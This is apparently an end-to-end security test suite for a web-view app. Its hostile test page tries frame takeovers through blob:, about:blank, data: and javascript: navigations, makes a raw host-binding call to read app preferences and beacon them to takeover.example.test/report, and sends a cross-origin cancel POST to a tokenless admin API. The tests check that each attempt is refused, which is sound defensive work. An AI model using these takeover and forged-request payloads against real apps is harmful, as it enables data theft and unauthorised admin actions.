/**
 * What a site in the web view cannot reach. It cannot speak for the app page:
 * a document that takes over the main frame (a tap on `top.location =
 * blob:...`) or a site's page calling the host's binding itself is refused,
 * and the app page comes back. Nor can it drive the builder service, which
 * runs without a token in the preview.
 */

import { allowNotifications, type PreviewClient, startPreview } from './harness';
import { serveLocally } from './localServer';

const HOST = 'takeover.example.test';
const SITE = `http://${HOST}`;
const APP = 'http://app.tavrelo.test';

/** What a document asks the host for: the app's preferences; it posts the answer to /report. */
const ASK = `var post = function (what) { navigator.sendBeacon('${SITE}/report', JSON.stringify(what)); };
var ask = JSON.stringify({ name: 'prefs.read', args: {} });`;

const TAKEOVER = `<!doctype html><title>Taken</title><script>${ASK}
window.__tavreloHost(ask).then(function (answer) { post({ via: 'takeover', answer: answer }); });
</script>`;
/** The takeover document as a literal of the page's script. */
const TAKEOVER_LITERAL = JSON.stringify(TAKEOVER).replace(/</g, '\\u003c');

/** The site's page: each button tries one way of reaching the host. */
const PAGE = `<!doctype html><meta name="viewport" content="width=device-width"><title>Takeover</title>
<h1>Takeover</h1>
<p><button id="blob">blob takeover</button></p>
<p><button id="blank">about:blank takeover</button></p>
<p><button id="data">data: takeover</button></p>
<p><button id="js">javascript: takeover</button></p>
<p><button id="app">app page takeover</button></p>
<p><button id="raw">raw binding call</button></p>
<p><button id="cancel">cancel a push</button></p>
<script>${ASK}
var top_ = function (url) { window.top.location = url; };
document.getElementById('blob').onclick = function () {
  top_(URL.createObjectURL(new Blob([${TAKEOVER_LITERAL}], { type: 'text/html' })));
};
document.getElementById('blank').onclick = function () { top_('about:blank'); };
document.getElementById('data').onclick = function () { top_('data:text/html,' + encodeURIComponent(${TAKEOVER_LITERAL})); };
document.getElementById('js').onclick = function () { try { top_('javascript:"taken"'); } catch (e) { post({ via: 'js', error: String(e) }); } };
document.getElementById('app').onclick = function () { top_('${APP}/?from=site'); };
document.getElementById('raw').onclick = function () {
  window.__tavreloHostAnswer = function (id, answer) { post({ via: 'raw', answer: answer }); };
  window.__tavreloHostCall(JSON.stringify({ id: 1, payload: ask }));
};
document.getElementById('cancel').onclick = function () {
  var push = new URLSearchParams(location.search).get('push');
  fetch(push + '/cancel', { method: 'POST', mode: 'no-cors' }).then(
    function () { post({ via: 'cancel' }); },
    function (e) { post({ via: 'cancel', error: String(e) }); }
  );
};
</script>`;

/** The site's server: the page, and the answers its documents post. */
async function takeoverSite(): Promise<{ port: number; posted: string[]; close(): Promise<void> }> {
  const posted: string[] = [];
  return {
    ...(await serveLocally((req, res) => {
      if (req.method === 'POST') {
        let body = '';
        req.on('data', (c: Buffer) => (body += c.toString('utf8')));
        req.on('end', () => {
          posted.push(body);
          res.writeHead(204).end();
        });
        return;
      }
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
      res.end(PAGE);
    })),
    posted,
  };
}

describe('a site in the web view', () => {
  let site: Awaited<ReturnType<typeof takeoverSite>>;
  let preview: PreviewClient;
  beforeAll(async () => {
    site = await takeoverSite();
    preview = await startPreview({ hosts: { [HOST]: site.port } });
    // A preference the app keeps, which no site may read.
    await preview.waitFor((s) => Object.keys(s.preferences).length > 0, { what: 'a preference' });
    // The app's notification prompt comes with the app-load run: answered, it covers nothing.
    await allowNotifications(preview);
  });
  afterAll(async () => {
    await preview?.stop();
    await site?.close();
  });

  const openSite = async () => {
    // The app on its own page first: an earlier scenario may have had it load that page again.
    await preview.waitFor((s) => s.page?.screen === 'home' && s.views.length > 0, { what: 'the app' });
    await preview.loadUrl(`${SITE}/`);
    await preview.waitForPage(`${SITE}/`);
  };
  const logged = (pattern: RegExp, from: number) =>
    preview.waitFor(
      () =>
        preview
          .hostLog()
          .slice(from)
          .find((l) => pattern.test(l)),
      {
        what: `a log line ${pattern}`,
      },
    );
  /** The host's answers that the site's documents posted. */
  const posts = () => site.posted.map((p) => JSON.parse(p) as { via: string; answer?: string });
  const answers = () => posts().flatMap((p) => (p.answer === undefined ? [] : [p.answer]));

  /** Marks the app page's document, to tell later whether it is still the same. */
  const mark = () => preview.host.page.evaluate(() => ((window as { mark?: number }).mark = Math.random()));
  const marked = () => preview.host.page.evaluate(() => (window as { mark?: number }).mark);
  const replacedLine = /^error: the app page was replaced by a document that is not the app's \((.*)\);/;

  /** The app starts again on its own page and shows the start page. */
  const appBack = async () => {
    await preview.waitFor((s) => s.page?.screen === 'home' && s.views.length > 0, { what: 'the app again' });
    await preview.waitForPage('demo.tavrelo.test');
    expect(preview.host.page.url()).toBe(`${APP}/`);
  };

  describe("the app page's host calls", () => {
    it('refuses a blob: document of the site that takes over the main frame, or stops it first', async () => {
      await openSite();
      const from = preview.hostLog().length;
      const before = await mark();
      await preview.tap('blob takeover');
      // DevTools reports the navigation before it commits; whether stopping it wins is Chromium's race.
      const outcome = await logged(
        new RegExp(`${replacedLine.source}|was stopped before it replaced the app page$`),
        from,
      );
      expect(outcome).toMatch(/blob:http:\/\/takeover\.example\.test\//);
      if (replacedLine.test(outcome)) {
        // The document's own call, made as it starts, reached the host and was refused.
        await logged(/^host call refused: it does not come from the app page's own document$/, from);
        await appBack();
      } else {
        expect(await marked()).toBe(before);
      }
      for (const answer of answers())
        expect(JSON.parse(answer)).toEqual({ ok: false, error: 'not the app page' });
    });

    it('refuses an about:blank document of the site in the main frame and loads the app page again, or stops it first', async () => {
      await openSite();
      const from = preview.hostLog().length;
      const before = await mark();
      await preview.tap('about:blank takeover');
      // As for blob: stopping the navigation may win Chromium's race.
      const outcome = await logged(
        new RegExp(`${replacedLine.source}|was stopped before it replaced the app page$`),
        from,
      );
      expect(outcome).toMatch(/about:blank/);
      if (replacedLine.test(outcome)) await appBack();
      else expect(await marked()).toBe(before);
    });

    it.each([
      [
        'an address of the app page',
        'app page takeover',
        /^a navigation of the app page to http:\/\/app\.tavrelo\.test\/\?from=site was refused$/,
      ],
      [
        'a data: address (Chromium refuses it)',
        'data: takeover',
        /^page: Not allowed to navigate top frame to data URL/,
      ],
      [
        'a javascript: address (Chromium refuses it)',
        'javascript: takeover',
        /^page: Unsafe attempt to initiate navigation .* javascript:/,
      ],
    ])('keeps the app page when the site navigates the main frame to %s', async (_, button, line) => {
      await openSite();
      const from = preview.hostLog().length;
      const before = await mark();
      await preview.tap(button);
      await logged(line, from);
      expect(await marked()).toBe(before);
      expect(
        preview
          .hostLog()
          .slice(from)
          .some((l) => replacedLine.test(l)),
      ).toBe(false);
    });

    it("refuses a site's page that calls the binding itself", async () => {
      await openSite();
      await preview.tap('raw binding call');
      const raw = await preview.waitFor(() => posts().find((p) => p.via === 'raw'), {
        what: 'the answer posted',
      });
      expect(JSON.parse(raw.answer ?? '')).toEqual({ ok: false, error: 'not the app page' });
    });
  });

  describe("the builder service's admin API, which runs without a token", () => {
    /** The admin API, as a person's tool calls it (no Origin). */
    const admin = async (path: string, body?: object) => {
      const answer = await fetch(new URL(`/admin/api${path}`, preview.host.builder!.adminUrl), {
        method: body ? 'POST' : 'GET',
        ...(body ? { headers: { 'content-type': 'application/json' }, body: JSON.stringify(body) } : {}),
      });
      return (await answer.json()) as Record<string, unknown>;
    };

    it.each([
      ['at builder.tavrelo.test', () => 'http://builder.tavrelo.test'],
      ['at its loopback port', () => new URL(preview.host.builder!.adminUrl).origin],
    ])("refuses a push's cancel that a site's page posts %s", async (_, base) => {
      const app = ((await admin('/apps')).items as { id: number }[])[0]!;
      const tomorrow = new Date(Date.now() + 86_400_000).toISOString();
      const push = await admin(`/apps/${app.id}/push`, {
        target: { kind: 'app' },
        title: 'Later',
        body: 'A push for tomorrow',
        send_at: tomorrow,
      });
      const address = `/apps/${app.id}/pushes/${String(push.id)}`;
      const state = (await admin(address)).state;
      await preview.loadUrl(`${SITE}/?push=${encodeURIComponent(`${base()}/admin/api${address}`)}`);
      await preview.waitForPage('?push=');
      const count = site.posted.length;
      await preview.tap('cancel a push');
      // The page's request was answered (unreadable to it, as another origin's).
      const sent = await preview.waitFor(
        () =>
          posts()
            .slice(count)
            .find((p) => p.via === 'cancel'),
        {
          what: 'the request answered',
        },
      );
      expect(sent).toEqual({ via: 'cancel' });
      expect((await admin(address)).state).toBe(state);
      expect(state).not.toBe('cancelled');
    });
  });
});
